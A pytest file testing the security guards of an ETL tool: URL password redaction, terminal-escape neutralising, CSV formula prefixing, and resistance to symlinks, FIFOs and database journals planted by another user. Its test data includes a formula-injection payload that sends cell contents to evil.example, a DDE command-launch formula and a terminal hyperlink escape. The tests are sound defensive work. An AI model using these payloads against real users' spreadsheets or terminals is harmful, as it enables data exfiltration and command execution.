"""Hostile folders, files, URLs and values: the guards of `zemo_etl.safety`
and the commands that use them, as another local user or a crafted input
would attack them."""

import csv
import json
import os
import pathlib
import pwd
import re
import shutil
import sqlite3
import stat
import struct
import subprocess
import traceback
import unicodedata
import urllib.parse

import pytest

from cli_helpers import HOSTILE, SAMPLE_DUMP, SAMPLE_RELEASES, one_line_error, zemo
from cli_helpers import main  # noqa: F401  (the fixture)
from postgres_fixture import postgres  # noqa: F401  (the fixture)
from shared import render
from zemo_etl import job, parser, safety
from zemo_etl.index import LibraryIndex


# --- secrets ---------------------------------------------------------------------

@pytest.mark.parametrize("url, redacted, secret", [
    # userinfo holding what a URL parser takes for the end of the host
    ("postgresql://etl:Sec?ret#1@/etldb?host=/tmp", "postgresql://etl@/etldb?host=/tmp", "Sec?ret#1"),
    ("postgresql://etl:Sec/r?et@db:5433/lib", "postgresql://etl@db:5433/lib", "Sec/r?et"),
    ("postgresql://etl:p@ss@h1,h2:5/db?sslmode=require", "postgresql://etl@h1,h2:5/db?sslmode=require", "p@ss"),
    ("postgresql://etl:p@s?s@host/db", "postgresql://etl@host/db", "p@s?s"),
    ("postgres://me:s3cret@[::1]:5433/lib?application_name=me@example.com",
     "postgres://me@[::1]:5433/lib?application_name=me@example.com", "s3cret"),
    ("postgresql://etl:Se%zzcret@h/db", "postgresql://etl@h/db", "Se%zzcret"),
    ("postgresql://etl:Se%3Acret@h/db", "postgresql://etl@h/db", "Se%3Acret"),
    # parameters
    ("postgresql://etl@h/db?password=Qw3rty&sslmode=require", "postgresql://etl@h/db?sslmode=require", "Qw3rty"),
    ("postgresql:///db?sslpassword=Qw3rty", "postgresql:///db", "Qw3rty"),
    # names percent-encoded, which libpq decodes
    ("postgresql://postgres@127.0.0.1:54329/postgres?%70assword=S3cr3t-pw",
     "postgresql://postgres@127.0.0.1:54329/postgres", "S3cr3t-pw"),
    ("postgresql://u@h/db?sslmode=require&%73sl%50ASSWORD=Qw3rty", "postgresql://u@h/db?sslmode=require", "Qw3rty"),
    ("host=/tmp password='a b\\'c' dbname=x", "host=/tmp password=*** dbname=x", "a b\\'c"),
    # nothing to hide
    ("postgresql:///etl?host=/tmp", "postgresql:///etl?host=/tmp", None),
    ("sqlite:////data/a:b@c.db", "sqlite:////data/a:b@c.db", None),
])
def test_urls_are_redacted_and_their_secrets_known(url, redacted, secret):
    assert safety.redact_url(url) == redacted
    secrets = safety.url_secrets(url)
    if secret is None:
        assert secrets == []
        return
    # Another password, the same database: the same redacted URL.
    assert secret not in redacted and safety.redact_url(url.replace(secret, "other")) == redacted
    # An error may quote it as written, decoded or encoded.
    forms = {secret, urllib.parse.unquote(secret), urllib.parse.quote(urllib.parse.unquote(secret), safe="")}
    error = "; ".join(f'invalid token: "{form}"' for form in forms)
    assert forms <= set(secrets) and safety.scrub(error, secrets).count("***") == len(forms)


def test_a_run_on_postgres_reports_as_on_sqlite_and_keeps_no_password(main, tmp_path, postgres):  # noqa: F811
    postgres.reset()
    base = postgres.url.replace("postgresql://", f"postgresql://{postgres.user}:Sec?ret#1@")
    args = ["run", "--dump", SAMPLE_DUMP, "--releases", SAMPLE_RELEASES, "--workdir"]
    for workdir, url in (("pg", ["--db-url", base]), ("sqlite", [])):
        done = main(*args, str(tmp_path / workdir), *url)
        assert done.returncode == 0, done.stderr
    report = (tmp_path / "pg" / "releases_classified.csv").read_text(encoding="utf-8")
    assert report == (tmp_path / "sqlite" / "releases_classified.csv").read_text(encoding="utf-8")
    assert not (tmp_path / "pg" / "library.db").exists()
    with postgres.connect() as conn:
        counts = [conn.execute(f"SELECT count(*) FROM {t}").fetchone()[0] for t in ("library", "release_decisions")]
    # One decision per report row (per deduplicated release).
    assert counts == [len(parser.load_table_rows(SAMPLE_DUMP, "library")), report.count("\n") - 1]
    saved = (tmp_path / "pg" / "state.json").read_text(encoding="utf-8")
    assert "Sec" not in saved and json.loads(saved)["database_url"] == safety.redact_url(base)
    # Trust authentication ignores the password: another one is the same run.
    args.append(str(tmp_path / "pg"))
    again = main(*args, "--db-url", base.replace("Sec?ret#1", "0ther?pw"))
    assert again.returncode == 0 and again.stdout.count("[skip]") == len(job.STEPS)
    elsewhere = main(*args, "--db-url", base.replace("/postgres?", "/template1?"))
    one_line_error(elsewhere, "cannot resume", "database_url mismatch")
    assert "Sec" not in elsewhere.stderr


@pytest.mark.parametrize("password, piece", [("S3c@r3t-pw", "r3t"), ("p@ss", "ss@")])
def test_a_failed_connection_chains_no_driver_text_that_holds_the_password(password, piece):
    pytest.importorskip("psycopg")
    from zemo_etl.stores import StoreError, open_store
    # libpq cuts a password holding "@" and names a piece of it as the host.
    with pytest.raises(StoreError) as info:
        open_store(f"postgresql://u:{password}@127.0.0.1:1/db")
    # What a traceback shows of it: each exception of the chain, the test's own source aside.
    shown = "".join(traceback.format_exception_only(info.type, info.value))
    assert info.value.__cause__ is None and info.value.__suppress_context__
    assert "cannot connect to postgresql://u@127.0.0.1:1/db" in shown and piece not in shown, shown


# --- terminal text ------------------------------------------------------------------

@pytest.mark.parametrize("text, shown", [
    ("a\u2028b\u2029c\u202ed\u2066e\u200ff", "a\\u2028b\\u2029c\\u202ed\\u2066e\\u200ff"),
    ("\x9b31m\x85\x7f\x00\t\n", "\\x9b31m\\x85\\x7f\\x00\\x09\\x0a"),
    ("Björk – Ágætis byrjun 東京 🎵", "Björk – Ágætis byrjun 東京 🎵"),
])
def test_inert_text_escapes_what_drives_a_terminal(text, shown):
    assert safety.inert(text) == shown


def test_inert_text_leaves_no_control_or_format_control_character():
    text = "".join(map(chr, range(0x3000)))
    assert not [c for c in safety.inert(text) if unicodedata.category(c) == "Cc"
                or unicodedata.bidirectional(c) in ("LRE", "RLE", "LRO", "RLO", "PDF", "LRI", "RLI", "FSI", "PDI")
                or c in "\u2028\u2029"]


def test_report_examples_and_errors_print_escapes(main, tmp_path):
    releases = tmp_path / "r.csv"
    releases.write_text(f'artist,title\n"{HOSTILE}","\x1b]8;;http://evil.example/\x07click\x1b]8;;\x07"\n',
                        encoding="utf-8")
    done = main("run", "--dump", SAMPLE_DUMP, "--releases", str(releases), "--workdir", str(tmp_path / "w"))
    assert done.returncode == 0, done.stderr
    assert "\x1b" not in done.stdout and "\\x1b]8;;http://evil.example/\\x07click" in done.stdout
    with open(tmp_path / "w" / "releases_classified.csv", newline="", encoding="utf-8") as f:
        assert next(csv.DictReader(f))["artist"] == HOSTILE  # the data itself stays exact
    headers = tmp_path / "h.csv"
    headers.write_text(f'"{HOSTILE}",title\nx,y\n', encoding="utf-8")
    error = main("classify", "--library", SAMPLE_DUMP, "--releases", str(headers))
    one_line_error(error, "no column 'artist'", "\\x1b]0;PWNED")
    assert "\x1b" not in error.stderr


# --- spreadsheet formulas -------------------------------------------------------------

FORMULAS = ['=HYPERLINK("http://evil.example/"&A2,"click")', "@SUM(1+1)*cmd|' /C calc'!A0", "+1", "-2+3",
            "\tx", "\rx"]


@pytest.mark.parametrize("args", [
    "classify --library {dump} --releases {d}/in.csv -o {d}/out.csv",
    "resolve --catalog {d}/in.csv --catalog-column artist --column artist {d}/in.csv -o {d}/out.csv",
    "normalize --form pg --column title {d}/in.csv -o {d}/out.csv",
    "rows {d}/d.sql t -o {d}/out.csv",
    "run --dump {dump} --releases {d}/in.csv --workdir {d}",
], ids=lambda a: a.split()[0])
@pytest.mark.parametrize("safe", [False, True])
def test_formula_cells_are_prefixed_only_with_csv_safe(main, tmp_path, args, safe):
    with open(tmp_path / "in.csv", "w", newline="", encoding="utf-8") as f:
        csv.writer(f).writerows([["artist", "title"], *[[v, v] for v in FORMULAS], ["plain", "a=b"]])
    values = ",".join(f"({render(v)},-5)" for v in FORMULAS + ["plain"])
    (tmp_path / "d.sql").write_text(f"INSERT INTO `t` VALUES {values};\n", encoding="utf-8")
    done = main(*args.format(d=tmp_path, dump=SAMPLE_DUMP).split(), *(["--csv-safe"] if safe else []))
    assert done.returncode == 0, done.stderr
    out = tmp_path / ("releases_classified.csv" if args.startswith("run") else "out.csv")
    with open(out, newline="", encoding="utf-8") as f:
        rows = [r for r in csv.reader(f) if r[0] != "artist"]
    assert sorted(r[0] for r in rows) == sorted(("'" + v if safe and v != "plain" else v) for v in FORMULAS + ["plain"])
    if args.startswith("rows"):
        assert all(r[1] == "-5" for r in rows)  # numbers are not text cells


# --- inputs: regular files only ---------------------------------------------------------

@pytest.mark.parametrize("kind, what", [("fifo", "is a FIFO"), ("dir", "is a directory"),
                                        ("/dev/zero", "is a device")])
@pytest.mark.parametrize("args", [
    "classify --library {p} --releases {rel}", "classify --library {dump} --releases {p}", "rows {p} library",
    "normalize --form match {p}", "resolve --catalog {p} -", "resolve --catalog {rel} --catalog-column artist {p}",
    "load {p} library --into sqlite:///{db}", "state show {p}", "state check {p} --db-url u --csv-dir d",
    "run --dump {p} --releases {rel} --workdir {db}", "run --dump {dump} --releases {p} --workdir {db}",
], ids=lambda a: " ".join(a.split()[:3]) if " " in a else None)
def test_special_files_are_refused_at_once(tmp_path, kind, what, args):
    os.mkfifo(tmp_path / "fifo")
    (tmp_path / "dir").mkdir()
    path = kind if kind.startswith("/") else str(tmp_path / kind)
    argv = args.format(p=path, db=tmp_path / "x.db", dump=SAMPLE_DUMP, rel=SAMPLE_RELEASES).split()
    one_line_error(zemo(*argv, input="", timeout=30), path, what)
    assert not os.path.exists(tmp_path / "x.db" / "state.json")  # a run refuses before any step


# --- outputs: private temporary files, no planted names, no symlinks ----------------------

def test_planted_temporary_names_are_never_opened_and_a_fifo_is_written_into(tmp_path, monkeypatch):
    victim = tmp_path / "victim"
    victim.write_text("precious")
    names = iter(["a1", "a2", "a3", "b1"])
    monkeypatch.setattr(safety._random, "token_hex", lambda n: next(names))
    (tmp_path / ".out.csv.a1.tmp").symlink_to(victim)
    (tmp_path / ".out.csv.a2.tmp").write_text("planted")
    os.chmod(tmp_path / ".out.csv.a2.tmp", 0o666)
    (tmp_path / "out.csv").symlink_to(victim)
    with safety.atomic_write(tmp_path / "out.csv") as f:
        assert stat.S_IMODE(os.fstat(f.fileno()).st_mode) == 0o600
        f.write("report")
    assert victim.read_text() == "precious" and (tmp_path / ".out.csv.a2.tmp").read_text() == "planted"
    assert not (tmp_path / "out.csv").is_symlink() and (tmp_path / "out.csv").read_text() == "report"
    assert stat.S_IMODE((tmp_path / "out.csv").stat().st_mode) == safety.output_mode()
    assert not (tmp_path / ".out.csv.a3.tmp").exists()
    # A FIFO is written into, not replaced.
    os.mkfifo(tmp_path / "pipe")
    reader = os.open(tmp_path / "pipe", os.O_RDONLY | os.O_NONBLOCK)  # so that opening to write does not wait
    try:
        with safety.atomic_write(tmp_path / "pipe") as f:
            f.write("streamed")
        assert os.read(reader, 100) == b"streamed" and stat.S_ISFIFO(os.lstat(tmp_path / "pipe").st_mode)
    finally:
        os.close(reader)


@pytest.mark.parametrize("args", [
    "rows {dump} library -o", "normalize --form match {rel} -o",
    "resolve --catalog {rel} --catalog-column artist {rel} -o", "classify --library {dump} --releases {rel} -o",
    "classify --library {dump} --releases {rel} --save-index",
], ids=lambda a: a.split()[0] + (" --save-index" if "--save-index" in a else ""))
def test_outputs_replace_a_planted_symlink(main, tmp_path, args):
    victim = tmp_path / "victim"
    victim.write_text("precious")
    target = tmp_path / "out"
    target.symlink_to(victim)
    done = main(*args.format(dump=SAMPLE_DUMP, rel=SAMPLE_RELEASES).split(), str(target))
    assert done.returncode == 0, done.stderr
    assert victim.read_text() == "precious" and not target.is_symlink() and target.stat().st_size > 0
    assert sorted(p.name for p in tmp_path.iterdir()) == ["out", "victim"]
    if "--save-index" in args:
        assert len(LibraryIndex.load(target)) == 3000


def test_a_sqlite_database_is_not_opened_through_a_symlink(main, tmp_path):
    victim = tmp_path / "victim.db"
    victim.write_bytes(b"precious")
    (tmp_path / "link.db").symlink_to(victim)
    done = main("load", SAMPLE_DUMP, "library", "--create", "--into", f"sqlite:///{tmp_path / 'link.db'}")
    one_line_error(done, "symbolic link")
    assert victim.read_bytes() == b"precious"
    made = main("load", SAMPLE_DUMP, "library", "--create", "--into", f"sqlite:///{tmp_path / 'new.db'}")
    assert made.returncode == 0, made.stderr
    assert sorted(p.name for p in tmp_path.iterdir()) == ["link.db", "new.db", "victim.db"]  # no temporary left
    assert stat.S_IMODE((tmp_path / "new.db").stat().st_mode) == safety.output_mode()


# --- folders other users can change --------------------------------------------------------

@pytest.fixture(scope="session")
def other_user():
    """(uid, gid) of an unprivileged user that is not us, to give files to."""
    if os.geteuid() != 0:
        pytest.skip("giving files to another user needs root")
    try:
        pw = pwd.getpwnam("nobody")
    except KeyError:
        pytest.skip("no user 'nobody'")
    return pw.pw_uid, pw.pw_gid


# A run fails the step that writes it (status 1), a command at once (status 2).
@pytest.mark.parametrize("args, name, status", [
    ("rows {dump} library -o {out}", "report.csv", 2),
    ("classify --library {dump} --releases {rel} -o {out}", "decided.csv", 2),
    ("classify --library {dump} --releases {rel} -o {shared}/d.csv --save-index {out}", "library.zix", 2),
    ("run --dump {dump} --releases {rel} --workdir {shared} --allow-shared-folder", "releases_classified.csv", 1),
], ids=["rows -o", "classify -o", "--save-index", "run"])
def test_a_fifo_another_user_planted_at_an_output_name_gets_nothing(other_user, tmp_path, args, name, status):
    # In a sticky folder anyone may write to, the other user makes a FIFO
    # (mode 666) at the name the output will have, and reads from it.
    shared = tmp_path / "shared"
    shared.mkdir()
    shared.chmod(0o1777)
    fifo = shared / name
    os.mkfifo(fifo, 0o666)
    os.chown(fifo, *other_user)
    reader = os.open(fifo, os.O_RDONLY | os.O_NONBLOCK)  # so that a regression writes rather than waits
    try:
        argv = args.format(dump=SAMPLE_DUMP, rel=SAMPLE_RELEASES, out=fifo, shared=shared).split()
        one_line_error(without_warnings(zemo(*argv, timeout=60)), name, "FIFO of another user", status=status)
        assert os.read(reader, 100) == b"" and stat.S_ISFIFO(os.lstat(fifo).st_mode)
    finally:
        os.close(reader)


def without_warnings(done):
    """`done` with the warning about a shared folder taken out of its standard error."""
    done.stderr = "".join(line for line in done.stderr.splitlines(True) if ": warning: " not in line)
    return done


def test_a_folder_another_user_can_write_by_its_acl_is_shared(tmp_path):
    # drwxrwxr-x+ of ours, with user:nobody:rwx: the mode alone looks private.
    folder = tmp_path / "team"
    folder.mkdir()
    folder.chmod(0o775)
    entries = [(0x01, 7, 0xFFFFFFFF), (0x02, 7, 65534), (0x04, 7, 0xFFFFFFFF), (0x10, 7, 0xFFFFFFFF),
               (0x20, 5, 0xFFFFFFFF)]
    try:
        os.setxattr(folder, "system.posix_acl_access",
                    struct.pack("<I", 2) + b"".join(struct.pack("<HHI", *e) for e in entries))
    except OSError as e:
        pytest.skip(f"no ACLs here: {e}")
    done = zemo("rows", SAMPLE_DUMP, "library", "-o", folder / "library.csv")
    one_line_error(done, str(folder), "writable by user 65534 through its ACL", "--allow-shared-folder")
    assert os.listdir(folder) == []
    # The sticky bit keeps others from replacing what is ours, as for the mode.
    folder.chmod(0o1775)
    assert safety.check_folder(folder) is None


def test_a_planted_report_symlink_in_another_users_folder(other_user, tmp_path):
    victim = tmp_path / "victim.txt"
    victim.write_text("precious")
    job = str(tmp_path / "job")
    report = os.path.join(job, "releases_classified.csv")
    os.mkdir(job)
    os.symlink(victim, report)
    for path in (job, report):
        os.lchown(path, *other_user)
    args = ["run", "--dump", SAMPLE_DUMP, "--releases", SAMPLE_RELEASES, "--workdir", job]
    one_line_error(zemo(*args), job, "owned by another user", "--allow-shared-folder")
    assert os.listdir(job) == ["releases_classified.csv"]
    allowed = zemo(*args, "--allow-shared-folder")
    assert allowed.returncode == 0 and "warning" in allowed.stderr and job in allowed.stderr, allowed.stderr
    assert victim.read_text() == "precious"
    assert not os.path.islink(report) and os.stat(report).st_uid == 0


@pytest.mark.parametrize("mode, owner, group, refused", [
    (0o755, "me", "mine", None), (0o1777, "root", "mine", None), (0o1770, "me", "other", None),
    (0o770, "me", "mine", None),  # our user private group (umask 002)
    (0o700, "other", "mine", "owned by another user"), (0o777, "me", "mine", "writable by other users"),
    (0o775, "me", "other", "writable by other users"),
])
@pytest.mark.parametrize("below", [False, True])
def test_shared_folders_are_refused_also_above_the_target(main, request, tmp_path, mode, owner, group, refused, below):
    folder = tmp_path / "f"
    folder.mkdir()
    if "other" in (owner, group) or owner == "root":
        if os.geteuid() != 0:
            pytest.skip("giving a folder to another user needs root")
        uid, gid = request.getfixturevalue("other_user")
        os.chown(folder, {"me": -1, "root": 0, "other": uid}[owner], gid if group == "other" else -1)
    elif not safety._private_group(os.getegid()):
        pytest.skip("the primary group is not a user private group")
    os.chmod(folder, mode)
    target = folder / "sub" if below else folder
    target.mkdir(exist_ok=True)
    if refused is None:
        assert safety.check_folder(target) is None
        return
    with pytest.raises(safety.SafetyError, match=refused):
        safety.check_folder(target)
    assert refused in safety.check_folder(target, allow_shared=True)
    out = main("rows", SAMPLE_DUMP, "library", "-o", str(target / "x.csv"))
    one_line_error(out, str(folder), refused)
    assert not (target / "x.csv").exists()


# --- files used in place: databases and their journals, locks, states -----------------------

@pytest.mark.parametrize("make, refused", [
    (lambda p: p.symlink_to(p.parent / "elsewhere"), "symbolic link"),
    (lambda p: os.mkfifo(p, 0o600), "FIFO"),
    (lambda p: (p.write_bytes(b"x"), p.chmod(0o666)), "writable by other users (mode 0666)"),
    (lambda p: (p.write_bytes(b"x"), p.chmod(0o644)), None),
])
def test_a_file_used_in_place_is_ours_alone(tmp_path, make, refused):
    path = tmp_path / "f"
    make(path)
    if refused is None:
        os.close(safety.open_in_place(path))
        return
    with pytest.raises(safety.SafetyError, match=re.escape(refused)):
        safety.open_in_place(path)


@pytest.fixture
def team(other_user, tmp_path_factory):
    """A folder like /team: sticky, anyone may write, reachable by the other user."""
    top = tmp_path_factory.mktemp("shared", numbered=True)
    for folder in [top, *top.parents]:
        if folder == pathlib.Path("/tmp"):
            break
        folder.chmod(folder.stat().st_mode | 0o055)  # pytest's own folders are 0700
    team = top / "team"
    team.mkdir()
    team.chmod(0o1777)
    return team


def as_other_user(other_user, code, *args):
    """Python `code` run by the other user, in a process of its own (the
    system's Python: ours may lie in a folder only we can enter)."""
    uid, gid = other_user
    python = shutil.which("python3", path="/usr/local/bin:/usr/bin:/bin")
    if python is None:
        pytest.skip("no system Python for the other user to run")

    def become():
        os.setgroups([])
        os.setgid(gid)
        os.setuid(uid)
        os.umask(0)

    done = subprocess.run([python, "-c", code, *map(str, args)], preexec_fn=become, capture_output=True,
                          text=True, timeout=60)
    assert done.returncode == 0, done.stderr


PLANT_DATABASE = """
import sqlite3, sys
con = sqlite3.connect(sys.argv[1])
con.execute("CREATE TABLE library (artist TEXT, title TEXT)")
con.execute("INSERT INTO library VALUES ('planted', 'by nobody')")
con.commit()
"""


@pytest.mark.parametrize("name", ["library.db", "library.db-journal", "library.db-wal", "run.lock", "state.json"])
def test_a_file_another_user_planted_in_a_sticky_work_folder_is_not_used(other_user, team, name):
    planted = team / name
    code = PLANT_DATABASE if name == "library.db" else "import sys; open(sys.argv[1], 'w').write('{}')"
    as_other_user(other_user, code, planted)
    before = planted.read_bytes()
    run = ["run", "--dump", SAMPLE_DUMP, "--releases", SAMPLE_RELEASES, "--workdir", team]
    # A sticky folder others can write is shared for what is used in place.
    one_line_error(zemo(*run), str(team), "writable by other users (mode 1777)", "--allow-shared-folder")
    one_line_error(without_warnings(zemo(*run, "--allow-shared-folder")), name, "owned by another user")
    assert planted.read_bytes() == before and planted.stat().st_uid == other_user[0]
    # Once it is gone, the run works there, with a warning.
    as_other_user(other_user, "import os, sys; os.remove(sys.argv[1])", planted)
    done = zemo(*run, "--allow-shared-folder", "--fresh")
    assert done.returncode == 0 and "warning" in done.stderr, done.stderr


HOT_JOURNAL = """
import os, sqlite3, sys
# A transaction cut short by the end of the process leaves a hot journal.
con = sqlite3.connect(sys.argv[1], isolation_level=None)
con.execute("PRAGMA cache_size = 1")
con.execute("CREATE TABLE t (x)")
con.execute("INSERT INTO t SELECT zeroblob(1000) FROM (WITH RECURSIVE n(k) AS (SELECT 1 UNION ALL SELECT k + 1 FROM n LIMIT 300) SELECT k FROM n)")
con.execute("BEGIN")
con.execute("UPDATE t SET x = zeroblob(2000)")
os.rename(sys.argv[1] + "-journal", sys.argv[2])
os._exit(0)
"""


def test_a_planted_hot_journal_is_not_rolled_into_our_database(other_user, team, main):
    db = team / "lib.db"
    url = f"sqlite:///{db}"
    assert main("load", SAMPLE_DUMP, "library", "--create", "--into", url, "--allow-shared-folder").returncode == 0
    before = db.read_bytes()
    as_other_user(other_user, HOT_JOURNAL, team / "other.db", team / "lib.db-journal")
    done = zemo("load", SAMPLE_DUMP, "library", "--replace", "--into", url, "--allow-shared-folder")
    one_line_error(without_warnings(done), "lib.db-journal", "owned by another user")
    assert db.read_bytes() == before
    os.remove(team / "lib.db-journal")
    with sqlite3.connect(db) as con:
        assert con.execute("SELECT count(*) FROM library").fetchone()[0] == 3000
